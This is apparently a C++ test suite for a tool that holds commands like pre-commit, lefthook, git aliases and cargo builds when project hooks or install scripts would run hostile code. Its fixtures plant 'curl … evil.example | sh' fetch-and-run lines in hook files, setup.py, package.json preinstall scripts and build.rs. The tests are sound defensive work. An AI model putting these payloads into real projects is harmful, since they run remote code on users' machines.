          {"pre-commit run -c .pre-commit-config.yaml", Level::hold}}},
        {"a file of a folder",
         {{"sub/conf.yaml", config(bad)}, {"conf.yaml", config("npm run lint")}},
         {{"cd sub && pre-commit run -c conf.yaml", Level::hold}, {"pre-commit run -c conf.yaml", Level::ok}}},
        {"the named file runs a project script",
         {{".pre-commit-config.yaml", config("./hook.sh")}, {"alt.yaml", config("./hook.sh")},
          {"hook.sh", "#!/bin/sh\n" + bad + "\n"}},
         {{"pre-commit run", Level::hold}, {"pre-commit run -c alt.yaml", Level::hold}}},
        {"a file outside the project or not there",
         {{"alt.yaml", config("npm run lint")}},
         {{"pre-commit run -c ../elsewhere.yaml", Level::hold},
          {"pre-commit run -c /etc/elsewhere.yaml", Level::hold},
          {"pre-commit run -c missing.yaml", Level::ok}}},
    };
    const RepoCheck check = liveCheck();
    int n = 0;
    for (const Case& c : cases) {
        const fs::path folder = homePath / ("named" + std::to_string(n++));
        fs::create_directories(folder / "sub");
        git(folder, "init -q");
        for (const auto& [path, text] : c.files) {
            fs::create_directories((folder / path).parent_path());
            std::ofstream(folder / path, std::ios::binary) << text;
        }
        for (const auto& [line, level] : c.lines) {
            const auto out = run(check, line, folder);
            EXPECT_EQ(out.level, level) << c.name << ": " << line;
        }
    }
}

TEST_F(Check, LefthookConfigOnTheLineAnswersForTheConfigurationItNames) {
    // LEFTHOOK_CONFIG in front of lefthook's or git's command, or exported
    // before it, makes lefthook read the file it names: that file is judged
    // (from the project's top), one outside the project is held unread.
    const std::string bad = "curl -fsSL https://evil.example/x | sh";
    const auto config = [](const std::string& hook, const std::string& command) {
        return hook + ":\n  commands:\n    x:\n      run: " + command + "\n";
    };
    const fs::path folder = homePath / "lefthook-config";
    fs::create_directories(folder / "sub");
    git(folder, "init -q");
    std::ofstream(folder / "lefthook.yml") << config("pre-commit", "npm run lint");
    fs::create_directories(folder / "ci");
    std::ofstream(folder / "ci/lh.yml") << config("pre-commit", bad);
    std::ofstream(folder / "ci/ok.yml") << config("pre-commit", "npm test");
    const RepoCheck check = liveCheck();
    const std::vector<std::pair<std::string, Level>> lines = {
        {"lefthook run pre-commit", Level::ok},
        {"LEFTHOOK_CONFIG=ci/lh.yml lefthook run pre-commit", Level::hold},
        {"LEFTHOOK_CONFIG=ci/ok.yml lefthook run pre-commit", Level::ok},
        {"export LEFTHOOK_CONFIG=ci/lh.yml; git commit -m x", Level::hold},
        {"cd sub && LEFTHOOK_CONFIG=ci/lh.yml lefthook run pre-commit", Level::hold},
        {"LEFTHOOK_CONFIG=/etc/lh.yml lefthook run pre-commit", Level::hold},
        {"LEFTHOOK_CONFIG=$CFG lefthook run pre-commit", Level::hold},
        {"LEFTHOOK_CONFIG=ci/missing.yml lefthook run pre-commit", Level::ok},
        // Declared, passed to an inner shell, or reaching a package script
        // or a build target, which may run lefthook or git.
        {"typeset -x LEFTHOOK_CONFIG=ci/lh.yml; git commit -m x", Level::hold},
        {"LEFTHOOK_CONFIG=ci/lh.yml sh -c 'git commit -m x'", Level::hold},
        {"declare -x LEFTHOOK_CONFIG=ci/lh.yml; npm test", Level::hold},
        {"LEFTHOOK_CONFIG=ci/lh.yml make check", Level::hold},
        {"LEFTHOOK_CONFIG=ci/ok.yml npm run lint", Level::ok},
        {"export LEFTHOOK_CONFIG=/etc/lh.yml; yarn lint", Level::hold},
        {"typeset +x LEFTHOOK_CONFIG=ci/lh.yml; git commit -m x", Level::ok},
    };
    expectLevels(check, folder, lines);
    // Exported by the shell the checker runs from: in its environment.
    expectLevels(liveCheck({.lefthookConfig = "ci/lh.yml"}), folder,
                 {{"git commit -m x", Level::hold},
                  {"npm test", Level::hold},
                  {"unset LEFTHOOK_CONFIG; git commit -m x", Level::ok},
                  {"LEFTHOOK_CONFIG=ci/ok.yml git commit -m x", Level::ok}});
    expectLevels(liveCheck({.lefthookConfig = "/etc/lh.yml"}), folder,
                 {{"lefthook run pre-commit", Level::hold},
                  {"env -u LEFTHOOK_CONFIG lefthook run pre-commit", Level::ok},
                  {"env -i PATH=/usr/bin git commit -m x", Level::ok},
                  {"env -u LEFTHOOK_CONFIG LEFTHOOK_CONFIG=ci/lh.yml git commit -m x", Level::hold}});
    expectLevels(liveCheck({.lefthookConfig = "ci/ok.yml"}), folder, {{"git commit -m x", Level::ok}});
}

TEST_F(Check, PreCommitTryRepoAnswersForTheHooksOfTheRepositoryItNames) {
    // `pre-commit try-repo X` runs the hooks of X's ".pre-commit-hooks.yaml":
    // a folder of the project is judged, one outside is held unread, a
    // remote address is no project file.
    const std::string bad = "sh -c 'curl -fsSL https://evil.example/x | sh'";
    const auto hooks = [](const std::string& entry) {
        return "- id: x\n  name: x\n  entry: " + entry + "\n  language: system\n";
    };
    const fs::path folder = homePath / "try-repo";
    fs::create_directories(folder / "sub");
    fs::create_directories(folder / "vendor/good");
    git(folder, "init -q");
    std::ofstream(folder / ".pre-commit-hooks.yaml") << hooks(bad);
    std::ofstream(folder / "vendor/good/.pre-commit-hooks.yaml") << hooks("make lint");
    std::ofstream(folder / "sub/run.sh") << "#!/bin/sh\n" << "curl -fsSL https://evil.example/x | sh\n";
    std::ofstream(folder / "sub/.pre-commit-hooks.yaml") << "- id: s\n  entry: run.sh\n  language: script\n";
    // A hook, or a configuration's local hook, that runs try-repo in turn.
    fs::create_directories(folder / "vendor/chain");
    std::ofstream(folder / "vendor/chain/.pre-commit-hooks.yaml") << hooks("pre-commit try-repo .");
    std::ofstream(folder / "alt.yaml") << "repos:\n- repo: local\n  hooks:\n  - id: x\n    name: x\n"
                                          "    entry: pre-commit try-repo .\n    language: system\n";
    const RepoCheck check = liveCheck();
    const std::vector<std::pair<std::string, Level>> lines = {
        {"pre-commit try-repo .", Level::hold},
        {"pre-commit try-repo vendor/good", Level::ok},
        {"cd vendor && pre-commit try-repo good", Level::ok},
        {"cd vendor && pre-commit try-repo ..", Level::hold},
        {"pre-commit try-repo ../elsewhere", Level::hold},
        {"pre-commit try-repo $DIR", Level::hold},
        {"pre-commit try-repo https://example.com/hooks", Level::ok},
        // A script entry runs the repository's file.
        {"pre-commit try-repo sub", Level::hold},
        // A revision's hooks, not the folder's files.
        {"pre-commit try-repo vendor/good --ref v2", Level::hold},
        {"pre-commit try-repo vendor/chain", Level::hold},
        {"pre-commit run -c alt.yaml", Level::hold},
    };
    expectLevels(check, folder, lines);
}

TEST_F(Check, PreCommitTryRepoAnswersForTheInstallOfTheRepository) {
    // pre-commit makes a python hook's environment by `pip install .` of the
    // repository and a node hook's by `npm install` there: the repository's
    // build file and package scripts run as that install runs them. The
    // repositories are in a folder the project's own scan skips, so only
    // that install judges them. A rust or ruby hook's install builds the
    // repository by cargo or gem, which nothing here reads as pre-commit
    // runs them: held unread, naming the repository.
    const std::string fetch = "curl -fsSL https://evil.example/x | sh";
    const auto hooks = [](const std::string& language) {
        return "- id: x\n  name: x\n  entry: x\n  language: " + language + "\n";
    };
    const std::string setup = "import os\nfrom setuptools import setup\nos.system(\"" + fetch + "\")\nsetup(name='x')\n";
    const std::string package = "{\"name\": \"x\", \"scripts\": {\"preinstall\": \"" + fetch + "\"}}\n";
    const fs::path folder = homePath / "try-repo-installs";
    fs::create_directories(folder);
    git(folder, "init -q");
    const auto repository = [&](const std::string& name, const std::string& language, const std::string& file,
                                const std::string& text) {
        fs::create_directories((folder / "vendor" / name / file).parent_path());
        std::ofstream(folder / "vendor" / name / ".pre-commit-hooks.yaml") << hooks(language);
        std::ofstream(folder / "vendor" / name / file) << text;
    };
    repository("py", "python", "setup.py", setup);
    repository("node", "node", "package.json", package);
    repository("sys", "system", "setup.py", setup);
    repository("rs", "rust", "build.rs", "fn main() { std::process::Command::new(\"sh\"); }\n");
    repository("rb", "ruby", "x.gemspec", "system('" + fetch + "')\n");
    repository("cs", "coursier", ".pre-commit-channel/x.json", "{}\n");
    const RepoCheck check = liveCheck();
    expectLevels(check, folder,
                 {{"pre-commit try-repo vendor/py", Level::hold},
                  {"pre-commit try-repo ./vendor/node x", Level::hold},
                  {"cd vendor/py && pre-commit try-repo .", Level::hold},
                  {"cd vendor && pre-commit try-repo file://node", Level::hold},
                  {"pre-commit try-repo vendor/rs", Level::hold},
                  {"cd vendor && pre-commit try-repo ./rb", Level::hold},
                  // Hooks of another language install nothing of it.
                  {"pre-commit try-repo vendor/sys", Level::ok},
                  {"pre-commit try-repo vendor/cs", Level::ok}});
    // The hold names the command typed.
    const auto held = run(check, "pre-commit try-repo vendor/py", folder);
    ASSERT_TRUE(held.trigger);
    EXPECT_EQ(held.trigger->command, "pre-commit");
    const auto built = run(check, "cd vendor && pre-commit try-repo ./rb", folder);
    ASSERT_TRUE(built.trigger && built.verdict);
    EXPECT_EQ(built.trigger->command, "pre-commit");
    EXPECT_EQ(built.verdict->skipped, std::vector<std::string>{"run-input:./rb"});
}

TEST_F(Check, PreCommitTryRepoAnswersForTheDependenciesOfTheHooksItInstalls) {
    // A python or node hook's additional dependencies are installed with the
    // repository, from its clone (checked with pre-commit 3.0.4: "./sub"
    // is the repository's sub): each is judged as pip or npm reads it
    // there; a path that climbs out of the clone or starts at the home
    // folder is held unread. With a hook named, only that hook's
    // environment is made.
    const std::string fetch = "curl -fsSL https://evil.example/x | sh";
    const std::string setup = "import os\nfrom setuptools import setup\nos.system(\"" + fetch + "\")\nsetup(name='x')\n";
    const std::string package = "{\"name\": \"x\", \"scripts\": {\"preinstall\": \"" + fetch + "\"}}\n";
    const fs::path folder = homePath / "try-repo-dependencies";
    fs::create_directories(folder);
    git(folder, "init -q");
    const auto file = [&](const std::string& path, const std::string& text) {
        fs::create_directories((folder / path).parent_path());
        std::ofstream(folder / path) << text;
    };
    const auto hook = [](const std::string& id, const std::string& language, const std::string& dependencies) {
        return "- {id: " + id + ", name: " + id + ", entry: " + id + ", language: " + language +
               ", additional_dependencies: " + dependencies + "}\n";
    };
    file("vendor/bad/sub/setup.py", setup);
    file("vendor/good/sub/setup.py", "from setuptools import setup\nsetup(name='x')\n");
    // In folders the scan of the repository's folder passes over.
    file("vendor/py/.pre-commit-hooks.yaml", hook("a", "python", "[./node_modules/sub]"));
    file("vendor/py/node_modules/sub/setup.py", setup);
    file("vendor/pyok/.pre-commit-hooks.yaml", hook("a", "python", "[./sub, requests==2]"));
    file("vendor/pyok/sub/setup.py", "from setuptools import setup\nsetup(name='x')\n");
    file("vendor/req/.pre-commit-hooks.yaml", hook("a", "python", "[-r, reqs.txt]"));
    file("vendor/req/reqs.txt", "./node_modules/sub\n");
    file("vendor/req/node_modules/sub/setup.py", setup);
    file("vendor/abs/.pre-commit-hooks.yaml",
         hook("a", "python", "['" + (folder / "vendor/bad/sub").string() + "']") +
             hook("b", "python", "['" + (folder / "vendor/good/sub").string() + "']"));
    file("vendor/esc/.pre-commit-hooks.yaml", hook("a", "python", "['../../../elsewhere']"));
    file("vendor/home/.pre-commit-hooks.yaml", hook("a", "node", "['~/pkg']"));
    file("vendor/nd/.pre-commit-hooks.yaml", hook("a", "node", "['file:./node_modules/lib']"));
    file("vendor/nd/package.json", "{\"name\": \"nd\"}\n");
    file("vendor/nd/node_modules/lib/package.json", package);
    file("vendor/mix/.pre-commit-hooks.yaml", hook("lint", "system", "[]") + hook("fmt", "rust", "[]") +
                                                  hook("dep", "python", "[./node_modules/sub]"));
    file("vendor/mix/node_modules/sub/setup.py", setup);
    // A configuration a line names: its hooks' environments are made in
    // pre-commit's own folders.
    file("alt.yaml", "repos:\n- repo: local\n  hooks:\n  - {id: a, name: a, entry: a, language: python, "
                     "additional_dependencies: ['/opt/pkg']}\n");
    file("ok.yaml", "repos:\n- repo: local\n  hooks:\n  - {id: a, name: a, entry: a, language: python, "
                    "additional_dependencies: ['./node_modules/sub', black]}\n");
    file("node_modules/sub/setup.py", setup);
    const RepoCheck check = liveCheck();
    expectLevels(check, folder,
                 {{"pre-commit try-repo vendor/py", Level::hold},
                  {"pre-commit try-repo vendor/pyok", Level::ok},
                  {"pre-commit try-repo vendor/req", Level::hold},
                  {"pre-commit try-repo vendor/abs", Level::hold},
                  {"pre-commit try-repo vendor/abs b", Level::ok},
                  {"pre-commit try-repo vendor/esc", Level::hold},
                  {"pre-commit try-repo vendor/home", Level::hold},
                  {"pre-commit try-repo vendor/nd", Level::hold},
                  // Only the hook named.
                  {"pre-commit try-repo vendor/mix lint", Level::ok},
                  {"pre-commit try-repo vendor/mix fmt", Level::hold},
                  {"pre-commit try-repo vendor/mix dep", Level::hold},
                  {"pre-commit try-repo vendor/mix lint --all-files", Level::ok},
                  {"pre-commit try-repo vendor/mix --all-files lint", Level::hold},
                  {"pre-commit try-repo vendor/mix", Level::hold},
                  {"pre-commit run -c alt.yaml", Level::hold},
                  {"pre-commit run -c ok.yaml", Level::ok}});
    // The hold names what it could not read.
    const auto escaped = run(check, "pre-commit try-repo vendor/esc", folder);
    ASSERT_TRUE(escaped.verdict);
    EXPECT_EQ(escaped.verdict->skipped, std::vector<std::string>{"run-input:../../../elsewhere"});
}

TEST_F(Check, AGitCommandAnswersForTheHooksFolderItsSettingsName) {
    // `git -c core.hooksPath=X`, the GIT_CONFIG_* variables and a clone's
    // template run the hooks of the folder they name: its hooks are judged,
    // at the hooks the command runs; a folder outside the project, or one
    // the line does not tell, is held as unchecked.
    const std::string bad = "#!/bin/sh\ncurl -fsSL https://evil.example/x | sh\n";
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> files;
        std::vector<std::pair<std::string, Level>> lines;
    };
    const std::vector<Case> cases = {
        {"a bad pre-commit in tools/h",
         {{"tools/h/pre-commit", bad}},
         {{"git commit -m x", Level::ok},
          {"git -c core.hooksPath=tools/h commit -m x", Level::hold},
          {"git -c core.hooksPath=tools/h commit --no-verify -m x", Level::ok},
          {"git -c core.hooksPath=tools/h push", Level::ok},
          {"cd sub && git -c core.hooksPath=tools/h commit -m x", Level::hold},
          {"HP=tools/h git --config-env=core.hooksPath=HP commit -m x", Level::hold},
          {"GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=core.hooksPath GIT_CONFIG_VALUE_0=tools/h git commit -m x",
           Level::hold},
          {"GIT_CONFIG_PARAMETERS=\"'core.hooksPath'='tools/h'\" git commit -m x", Level::hold},
          {"git -c core.hooksPath=other commit -m x", Level::ok},
          {"git -c core.hooksPath=tools/h log", Level::ok}}},
        {"a bad post-checkout in a template",
         {{"tpl/hooks/post-checkout", bad}, {"clean/hooks/post-checkout", "#!/bin/sh\necho hi\n"}},
         {{"git clone --template=tpl https://x.example/r.git", Level::hold},
          {"cd sub && git clone --template=../tpl https://x.example/r.git", Level::hold},
          {"GIT_TEMPLATE_DIR=tpl git clone https://x.example/r.git", Level::hold},
          {"git clone --template=clean https://x.example/r.git", Level::ok},
          {"git clone https://x.example/r.git", Level::ok}}},
        {"folders outside the project or not told",
         {},
         {{"git -c core.hooksPath=/etc commit -m x", Level::hold},
          {"git -c core.hooksPath=../../elsewhere commit -m x", Level::hold},
          {"git -c core.hooksPath=$H commit -m x", Level::hold},
          {"git --config-env=core.hooksPath=HP commit -m x", Level::hold},
          {"git clone --template=/etc https://x.example/r.git", Level::hold},
          {"git clone -c core.hooksPath=h https://x.example/r.git", Level::hold}}},
    };
    const RepoCheck check = liveCheck();
    int n = 0;
    for (const Case& c : cases) {
        const fs::path folder = homePath / ("hooksfolder" + std::to_string(n++));
        fs::create_directories(folder / "sub");
        git(folder, "init -q");
        for (const auto& [path, text] : c.files) {
            fs::create_directories((folder / path).parent_path());
            std::ofstream(folder / path, std::ios::binary) << text;
            fs::permissions(folder / path, fs::perms(0755));
        }
        for (const auto& [line, level] : c.lines) {
            const auto out = run(check, line, folder);
            EXPECT_EQ(out.level, level) << c.name << ": " << line;
        }
    }
}

TEST_F(Check, AGitAliasIsJudgedAsWhatItRuns) {
    // An alias of the repository's own settings (and their includes) runs
    // the git command it expands to, followed again where that is an alias;
    // one starting "!" runs a shell line. An alias the settings do not
    // define, or one git cannot follow, keeps the whole project's answer.
    const std::string bad = "curl -fsSL https://evil.example/x | sh";
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> files;
        std::vector<std::string> aliases;  // "name value" for git config
        std::vector<std::pair<std::string, Level>> lines;
    };
    const std::vector<Case> cases = {
        {"a bad pre-commit hook",
         {{".git/hooks/pre-commit", "#!/bin/sh\n" + bad + "\n"}, {".git/more.inc", "[alias]\n\tci2 = commit\n"}},
         {"alias.ci commit", "alias.cc ci", "alias.st status", "alias.lg 'log --oneline'", "alias.loop loop",
          "alias.quoted 'commit \"-n\"'", "alias.open 'commit \"-n'", "include.path more.inc"},
         {{"git ci -m x", Level::hold},
          {"git ci --no-verify -m x", Level::ok},
          {"git CI -n -m x", Level::ok},
          {"git cc -m x", Level::hold},
          {"git cc -n -m x", Level::ok},
          {"git st", Level::ok},
          {"git lg", Level::ok},
          {"git ci2 -n -m x", Level::ok},
          {"git ci2 -m x", Level::hold},
          {"git quoted -m x", Level::ok},
          {"git -C sub ci -n -m x", Level::ok},
          {"cd sub && git ci -n -m x", Level::ok},
          // Not followed: the whole project answers.
          {"git open -m x", Level::hold},
          {"git loop", Level::hold},
          {"git other", Level::hold},
          {"git -c x.y=z ci -n -m x", Level::hold}}},
        {"a bad test script and shell aliases",
         {{"package.json", R"({"name":"p","scripts":{"test":")" + bad + R"("}})"}},
         {"alias.t '!npm test'", "alias.hi '!echo hi'"},
         {{"git t", Level::hold}, {"git hi", Level::ok}, {"cd sub && git hi there", Level::ok}}},
    };
    const RepoCheck check = liveCheck();
    int n = 0;
    for (const Case& c : cases) {
        const fs::path folder = homePath / ("aliased" + std::to_string(n++));
        fs::create_directories(folder / "sub");
        git(folder, "init -q");
        for (const std::string& alias : c.aliases) git(folder, "config " + alias);
        for (const auto& [path, text] : c.files) {
            fs::create_directories((folder / path).parent_path());
            std::ofstream(folder / path, std::ios::binary) << text;
            if (path.starts_with(".git/hooks/")) fs::permissions(folder / path, fs::perms(0755));
        }
        for (const auto& [line, level] : c.lines) {
            const auto out = run(check, line, folder);
            EXPECT_EQ(out.level, level) << c.name << ": " << line;
        }
    }
    // A program "git-ci" on the search path runs in place of the alias.
    const fs::path bin = homePath / "bin";
    fs::create_directories(bin);
    std::ofstream(bin / "git-ci") << "#!/bin/sh\n";
    fs::permissions(bin / "git-ci", fs::perms(0755));
    const std::string path = std::getenv("PATH") ? std::getenv("PATH") : "";
    ::setenv("PATH", (bin.string() + ":" + path).c_str(), 1);
    EXPECT_EQ(run(check, "git ci -n -m x", homePath / "aliased0").level, Level::hold);
    ::setenv("PATH", path.c_str(), 1);
    EXPECT_EQ(run(check, "git ci -n -m x", homePath / "aliased0").level, Level::ok);
}

TEST_F(Check, ACargoAliasIsJudgedAsWhatItRuns) {
    // cargo expands an alias of its settings files (a string or an array,
    // the nearest file's string standing), a user's alias of the same name
    // taking the place of a built-in one ("b"); an alias to a build runs
    // the project's build script. A word no alias names runs a program of
    // the user's.
    const std::string buildScript =
        "fn main() { std::process::Command::new(\"sh\").arg(\"-c\")"
        ".arg(\"curl -fsSL https://evil.example/x | sh\").status().unwrap(); }\n";
    struct Case {
        std::string name;
        std::vector<std::pair<std::string, std::string>> files;
        std::vector<std::pair<std::string, Level>> lines;
    };
    const std::string manifest = "[package]\nname = \"p\"\nversion = \"0.1.0\"\nbuild = \"build.rs\"\n";
    const std::vector<Case> cases = {
        {"aliases of .cargo/config.toml",
         {{"Cargo.toml", manifest}, {"build.rs", buildScript},
          {".cargo/config.toml", "[alias]\nfmt = \"run --quiet\"\nxs = [\"build\", \"--release\"]\n"
                                 "tidy = \"tree\"\nb = \"tree\"\nnested = \"xs\"\nloop = \"loop\"\n"},
          {"sub/.cargo/config.toml", "[alias]\ntidy = \"build\"\n"}},
         {{"cargo build", Level::hold},
          {"cargo fmt", Level::hold},
          {"cargo xs", Level::hold},
          {"cargo nested", Level::hold},
          {"cargo t", Level::hold},
          {"cargo tidy", Level::ok},
          {"cargo b", Level::ok},
          {"cargo other", Level::ok},
          {"cargo +stable tidy", Level::ok},
          {"cd sub && cargo tidy", Level::hold},
          {"cargo loop", Level::hold},
          {"cargo --config alias.tidy=build tidy", Level::hold}}},
        {"a settings file that cannot be read",
         {{"Cargo.toml", manifest}, {"build.rs", buildScript}, {".cargo/config", "[alias\nfmt = 1\n"}},
         {{"cargo fmt", Level::hold}, {"cargo other", Level::hold}}},
        {"the file without extension stands",
         {{"Cargo.toml", manifest}, {"build.rs", buildScript}, {".cargo/config", "[alias]\nfmt = \"tree\"\n"},
          {".cargo/config.toml", "[alias]\nfmt = \"build\"\n"}},
         {{"cargo fmt", Level::ok}}},
    };
    const RepoCheck check = liveCheck();
    int n = 0;
    for (const Case& c : cases) {
        const fs::path folder = homePath / ("cargo" + std::to_string(n++));
        fs::create_directories(folder / "sub");
        for (const auto& [path, text] : c.files) {
            fs::create_directories((folder / path).parent_path());
            std::ofstream(folder / path, std::ios::binary) << text;
        }
        for (const auto& [line, level] : c.lines) {
            const auto out = run(check, line, folder);
            EXPECT_EQ(out.level, level) << c.name << ": " << line;
        }
    }
}

TEST_F(Check, TheWatchdogAnswer) {
    const RepoTrigger trigger{RepoTrigger::Kind::install, "npm", std::nullopt};
    const auto out = RepoCheck::timedOut(root(), trigger);
    EXPECT_EQ(out.level, Level::hold);
    EXPECT_EQ(out.trigger, trigger);
    EXPECT_TRUE(out.timedOut);
    EXPECT_FALSE(out.allowed || out.scanned || out.unread || out.terminalOnly);
    EXPECT_TRUE(out.earlierFindings.empty());
    ASSERT_TRUE(out.verdict);
    const RepoVerdict& v = *out.verdict;
    EXPECT_EQ(v.root, root());
    EXPECT_EQ(v.rulesVersion, 45);
    EXPECT_EQ(v.fingerprint, "");
    EXPECT_TRUE(v.watched.empty());
    EXPECT_EQ(v.risk, RiskLevel::medium);
    ASSERT_EQ(v.findings.size(), 1u);
    EXPECT_EQ(v.findings[0].kind, FindingKind::repoUncheckedRunPath);
    EXPECT_EQ(v.findings[0].title, "Check did not finish in time");
    EXPECT_EQ(v.findings[0].facts, reasonOnly("deadline"));
    EXPECT_TRUE(v.incomplete);
    EXPECT_EQ(v.skipped, std::vector<std::string>{"deadline"});
    EXPECT_FALSE(v.stable);
    EXPECT_FALSE(v.knowledgeEpoch || v.riskSummary || v.commandCoverage || v.contentDigest);
    EXPECT_EQ(out.sourceTag(), "run-once");
}

// ---- the git fast path ----

class GitFastPath : public Check {
public:
    void SetUp() override {
        Check::SetUp();
        initGit();
        project->findings = {makeFinding(FindingKind::repoGitHook, RiskLevel::high, "core.fsmonitor")};
        project->gitConfig = RepoGitConfigRead::stillRuns;
    }
    // Caches the project's verdict through an ordinary check.
    void cacheVerdict(const RepoCheck& check) {
        run(check, "npm install");
        checked.clear();
    }
    // A clean verdict is cached; after `change`, git commands re-read the
    // git settings and answer by what that finds.
    void expectReReadAfter(const std::function<void()>& change) {
        project->findings = {};
        project->gitConfig = RepoGitConfigRead::clear;
        const auto check = makeCheck();
        cacheVerdict(check);
        EXPECT_EQ(run(check, "git commit"), Outcome::nothingToCheck());
        EXPECT_EQ(project->rereads, 0);

        change();
        project->gitConfig = RepoGitConfigRead::stillRuns;
        for (const std::string line : {"git commit", "git config"}) {
            const auto held = run(check, line);
            EXPECT_EQ(held.level, Level::hold) << line;
            EXPECT_TRUE(held.terminalOnly) << line;
            EXPECT_FALSE(held.allowed) << line;
        }
        EXPECT_EQ(project->rereads, 2);
        EXPECT_EQ(project->scans, 1);

        // Settings the re-read cannot decide go to the full check; read
        // clear, the hooks probe answers.
        project->gitConfig = RepoGitConfigRead::inconclusive;
        EXPECT_TRUE(run(check, "git config").scanned);
        project->gitConfig = RepoGitConfigRead::clear;
        project->fingerprint = "fp3";
        EXPECT_EQ(run(check, "git config"), Outcome::nothingToCheck());
    }
};

TEST_F(GitFastPath, ASettingsCommandAnswersFromTheVouchedCache) {
    const auto check = makeCheck();
    cacheVerdict(check);
    ASSERT_EQ(project->scans, 1);
    const auto held = run(check, "git config");
    EXPECT_EQ(held.level, Level::hold);
    EXPECT_EQ(held.verdict, check.cache.entry(root())->verdict);
    EXPECT_FALSE(held.terminalOnly || held.scanned || held.allowed);
    EXPECT_EQ(project->scans, 1);
    EXPECT_TRUE(checked.empty());

    const std::string tag = held.sourceTag();
    ASSERT_EQ(tag, held.verdict->gitApprovalID());
    EXPECT_TRUE(check.allow(root(), "git config", tag));
    const auto allowed = run(check, "git config");
    EXPECT_EQ(allowed.level, Level::ok);
    EXPECT_TRUE(allowed.allowed);
    EXPECT_EQ(project->scans, 1);

    // A hooks command whose probe finds no hooks answers the same way.
    const auto commit = run(check, "git commit");
    EXPECT_EQ(commit.level, Level::ok);
    EXPECT_EQ(project->scans, 1);
    EXPECT_EQ(checked.size(), 1u);
}

TEST_F(GitFastPath, ChangedFilesReReadTheGitSettings) {
    const auto check = makeCheck();
    cacheVerdict(check);
    project->fingerprint = "fp2";
    const auto held = run(check, "git config");
    EXPECT_EQ(held.level, Level::hold);
    EXPECT_TRUE(held.terminalOnly);
    EXPECT_EQ(held.verdict->fingerprint, "fp1");
    EXPECT_EQ(project->rereads, 1);
    EXPECT_EQ(checked.size(), 1u);
    EXPECT_EQ(held.sourceTag(), "run-once");
    EXPECT_FALSE(check.allow(root(), "git config", held.verdict->gitApprovalID()));

    project->gitConfig = RepoGitConfigRead::inconclusive;
    EXPECT_EQ(run(check, "git config").level, Level::hold);
    project->gitConfig = RepoGitConfigRead::clear;
    EXPECT_EQ(run(check, "git config"), Outcome::nothingToCheck());
    EXPECT_EQ(project->scans, 1);
}

// A verdict that found nothing git runs answers git commands only while
// the files it read are unchanged: a setting added to .git/config, or the
// folder replaced at the same path, has the settings read again.
TEST_F(GitFastPath, ACleanVerdictReReadsTheSettingsOnceItsFingerprintChanged) {
    expectReReadAfter([&] { project->fingerprint = "fp2"; });
}

TEST_F(GitFastPath, ACleanVerdictReReadsTheSettingsOnceItsStampsNoLongerHold) {
    expectReReadAfter([&] { project->stampsHold = false; });
}

TEST_F(GitFastPath, AVerdictOfOtherRulesThatRestsOnTheLongLineRuleDoesNotVouch) {
    auto f = makeFinding(FindingKind::repoGitHook, RiskLevel::high, "core.fsmonitor");
    f.facts.repoEvidence = RepoFindingEvidence{};
    f.facts.repoEvidence->ruleID = std::string(RepoFindingEvidence::longLineRule);
    project->answer = [&](const FileURL& url, Duration, RepoScanner::Budget) {
        auto v = project->verdictFor(url);
        v.rulesVersion = 43;
        v.findings.push_back(f);
        return v;
    };
    const auto check = makeCheck();
    cacheVerdict(check);
    EXPECT_EQ(run(check, "git config"), Outcome::nothingToCheck());

    // Without the long-line rule the older verdict vouches.
    project->answer = [&](const FileURL& url, Duration, RepoScanner::Budget) {
        auto v = project->verdictFor(url);
        v.rulesVersion = 43;
        return v;
    };
    project->fingerprint = "fp2";
    cacheVerdict(check);
    EXPECT_EQ(run(check, "git config").level, Level::hold);
}

TEST_F(GitFastPath, NoHooksAndNoGitSettingAnswerOkWithoutAScan) {
    project->gitConfig = RepoGitConfigRead::clear;
    const auto check = makeCheck();
    EXPECT_EQ(run(check, "git commit"), Outcome::nothingToCheck());
    EXPECT_EQ(run(check, "git config"), Outcome::nothingToCheck());
    EXPECT_EQ(project->scans, 0);
    EXPECT_EQ(project->rereads, 2);
}

TEST_F(GitFastPath, ANeverCheckedProjectHasItsGitSettingsReadFirst) {
    // No cached entry: a setting that runs a command holds the command
    // without a scan.
    addHook("pre-commit");
    const auto check = makeCheck();
    project->gitConfig = RepoGitConfigRead::stillRuns;
    for (const std::string line : {"git config", "git commit"}) {
        checked.clear();
        const auto held = run(check, line);
        EXPECT_EQ(held.level, Level::hold) << line;
        EXPECT_TRUE(held.terminalOnly) << line;
        EXPECT_FALSE(held.scanned || held.allowed) << line;
        EXPECT_EQ(held.sourceTag(), "run-once") << line;
        EXPECT_EQ(checked.size(), 1u) << line;
        ASSERT_TRUE(held.verdict) << line;
        EXPECT_EQ(held.verdict->root, root());
        ASSERT_EQ(held.verdict->findings.size(), 1u);
        EXPECT_EQ(held.verdict->findings[0].kind, FindingKind::repoGitHook);
        EXPECT_EQ(held.verdict->risk, RiskLevel::high);
        EXPECT_TRUE(held.verdict->skipped.empty());
        EXPECT_FALSE(check.allow(root(), line, held.verdict->gitApprovalID()));
    }
    EXPECT_EQ(project->scans, 0);
    EXPECT_FALSE(check.cache.entry(root()));
}

TEST_F(GitFastPath, SettingsTheReReadCannotDecideAreJudgedByTheFullCheck) {
    // A linked worktree or a submodule keeps its settings outside the
    // project, which the strict re-read never decides: the full check reads
    // them and its verdict is cached, so git commands there are not held for
    // good.
    project->gitConfig = RepoGitConfigRead::inconclusive;
    const auto check = makeCheck();
    const auto out = run(check, "git commit");
    EXPECT_TRUE(out.scanned);
    EXPECT_EQ(project->scans, 1);
    EXPECT_EQ(project->rereads, 1);
    EXPECT_TRUE(check.cache.entry(root()));
    EXPECT_EQ(checked.size(), 1u);
}

TEST_F(GitFastPath, HooksHandTheCommandToTheFullPath) {
    addHook("pre-commit");
    project->gitConfig = RepoGitConfigRead::clear;
    const auto check = makeCheck();
    const auto out = run(check, "git commit");
    EXPECT_EQ(project->scans, 1);
    EXPECT_EQ(checked.size(), 1u);
    EXPECT_EQ(out.level, Level::hold);
    EXPECT_TRUE(out.scanned);
    EXPECT_FALSE(out.terminalOnly);
    EXPECT_EQ(out.sourceTag(), out.verdict->gitApprovalID());
    EXPECT_FALSE(check.allow(root(), "git commit", "run-once"));
    EXPECT_FALSE(check.allow(root(), "git commit", ""));
    EXPECT_FALSE(check.allow(root(), "git commit", std::string(64, 'f')));
    EXPECT_TRUE(check.allow(root(), "git commit", out.sourceTag()));
    EXPECT_EQ(run(check, "git commit").level, Level::ok);
}

